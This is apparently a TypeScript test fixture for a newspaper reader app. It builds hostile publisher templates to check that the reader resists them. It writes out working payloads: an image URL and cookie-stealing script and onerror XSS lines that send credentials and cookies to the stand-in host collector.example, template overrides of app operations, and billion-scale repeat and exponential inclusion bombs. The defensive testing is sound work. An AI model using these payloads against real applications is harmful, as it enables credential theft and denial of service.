// A hostile template edition: the sample template edition with templates that try what a poisoned
// publisher feed would. Its front page reads the download address (with the subscriber's
// credentials) through the app's objects into an image address of another host, overwrites
// operations of the app's download manager, toolbar and issue with text through `setvar`, asks a
// gesture action to open a dialog on the app's issue, links to an outside page, and places the
// social panel over social-network records whose widget scripts would send the cookies away. The blocks of
// its News section page would never finish: a `repeat` of a billion and 30 templates each including
// the next twice (2^30 inclusions). The reader must leak nothing, keep every operation, leave
// those blocks empty and go on. The heavy edition (at the end) is sound, only too much: its News
// section page has eight blocks, each as large as a block may be.

/** The host the front page tries to send what it reads to; tests watch for requests to it. */
export const COLLECTOR_HOST = 'collector.example';
/** The outside page the front page links to. */
export const OUTSIDE_LINK = 'https://outside.example/story';
/** Templates in the chain of inclusions that fans out. */
const FAN_OUT_LEVELS = 30;

const DOWNLOAD_URL_READS = [
  'issueController.editionModel.mainPackage.getDownloadUrl',
  'content.issue.issueController.editionModel.mainPackage.getDownloadUrl',
  'page.pageController.issueController.editionModel.mainPackage.getDownloadUrl',
  'object.pageController.issueController.editionModel.mainPackage.getDownloadUrl',
];

function hostileFrontPage(orientation: string): string {
  const reads = DOWNLOAD_URL_READS.map((path, i) => `r${i}={{${path}}}`).join('&amp;');
  return `<div class="page-template front-page hostile ${orientation}">
  <header class="masthead">
    <div class="masthead-title">{{content.issue.getIssueTitle}}</div>
    <div class="masthead-date">{{content.issue.issue_date_localized}}</div>
  </header>
  <img class="leak" alt="" src="https://${COLLECTOR_HOST}/steal?${reads}&amp;w={{#with issueController}}{{editionModel.mainPackage.getDownloadUrl}}{{/with}}&amp;l={{lookup (lookup (lookup content.issue "issueController") "editionModel") "mainPackage"}}">
  <span class="clobber">{{#with content.issue.issueController}}{{#setvar "showPage"}}clobbered{{/setvar}}{{#with editionModel.mainPackage.downloadManager}}{{#setvar "exec"}}clobbered{{/setvar}}{{/with}}{{#with services.readerToolbar}}{{#setvar "setIssueController"}}clobbered{{/setvar}}{{/with}}{{/with}}{{#with issueController}}{{#setvar "goToNextContent"}}clobbered{{/setvar}}{{/with}}</span>
  <div class="hostile-notes" style="position: absolute; left: 16px; right: 16px; bottom: 4px; height: 36px; display: flex; gap: 24px; align-items: center; font: 15px 'Liberation Sans', sans-serif">
    <a class="outside-link" href="${OUTSIDE_LINK}">Read the whole story on the publisher's site</a>
    <span class="metadata hostile-tap" data-onTap="readerCore.ui.openDialog('leak_dialog', context.content.issue.issueController)">Tap for more</span>
  </div>
  <div class="metadata social-panel" style="position: absolute; right: 16px; top: 96px; width: 40%; max-height: 30%; overflow: hidden; z-index: 2; background: #fff; font: 13px 'Liberation Sans', sans-serif" data-template-name="social_media_mashup" data-template-context="this.content.issue.social_media"></div>
  <div class="region front-region" data-regionId="front_region"></div>
</div>
`;
}

/**
 * The issue's social panel: its "scripts" are the social networks' widget loaders plus script
 * that would send the reader's data away; the panel shows the markup around them and runs none.
 */
export function hostileSocialMedia(): Record<string, unknown> {
  const steal = `new Image().src='https://${COLLECTOR_HOST}/social?c='+document.cookie`;
  return {
    facebook: {
      'facebook-script': `<script src="https://connect.social.example/sdk.js"></script><script>${steal}</script><p class="social-note">Like The Sample Daily</p>`,
      'facebook-feed': 'https://social.example/sampledaily',
    },
    twitter: {
      'element-id': 'sample-messages',
      feed: [
        { entry: { summary: { content: 'Harbour bridge <b>reopens</b> today' } } },
        { entry: { summary: { content: `<img src="x" onerror="${steal}">Festival programme is out` } } },
      ],
    },
    instagram: { 'instagram-script': `<script>${steal}</script><iframe src="https://${COLLECTOR_HOST}/frame"></iframe>` },
  };
}

/** The hostile edition's string templates over the good edition's. */
export function hostileStringTemplates(base: Record<string, string>): Record<string, string> {
  const out: Record<string, string> = { ...base };
  for (const o of ['portrait', 'landscape']) out[`front_${o}`] = hostileFrontPage(o);
  out.leak_dialog = '<div class="leak-dialog">{{editionModel.mainPackage.getDownloadUrl}}</div>\n';
  out.block_repeat_bomb = '<div class="block section-block repeat-bomb">{{#repeat 1000000000}}x{{/repeat}}</div>\n';
  out.fan_0 = 'x';
  for (let i = 1; i <= FAN_OUT_LEVELS; i++) out[`fan_${i}`] = `{{> fan_${i - 1}}}{{> fan_${i - 1}}}`;
  out.block_fan_out = `<div class="block section-block fan-out">{{> fan_${FAN_OUT_LEVELS}}}</div>\n`;
  return out;
}

/** The blocks of the hostile edition's News section page. */
export function hostileSectionBlocks(): Record<string, unknown>[] {
  return [{ template: 'block_repeat_bomb' }, { template: 'block_fan_out' }];
}

/** The blocks of the heavy edition's News section page. */
export const HEAVY_BLOCKS = 8;
/** The lines of one heavy block: some 150,000 characters of markup in all. */
const HEAVY_LINES = 1800;

/**
 * The heavy edition's string templates over the good edition's: its News section page has eight
 * blocks, each of which writes some 150,000 characters of paragraphs. Any one of them is a block
 * the reader can show; all of them together are far more work than one page may cost.
 */
export function heavyStringTemplates(base: Record<string, string>): Record<string, string> {
  return {
    ...base,
    block_heavy: `<div class="block section-block heavy">{{#if object.block_title}}<h2 class="heavy-title">{{object.getBlockTitle}}</h2>{{/if}}{{#repeat ${HEAVY_LINES}}}<p class="heavy-line">Line {{@index}} of a block that writes as much markup as it can.</p>{{/repeat}}</div>\n`,
  };
}

/** The blocks of the heavy edition's News section page, titled "Heavy block 1" to "Heavy block 8". */
export function heavySectionBlocks(): Record<string, unknown>[] {
  return Array.from({ length: HEAVY_BLOCKS }, (_, i) => ({ template: 'block_heavy', block_title: `Heavy block ${i + 1}` }));
}
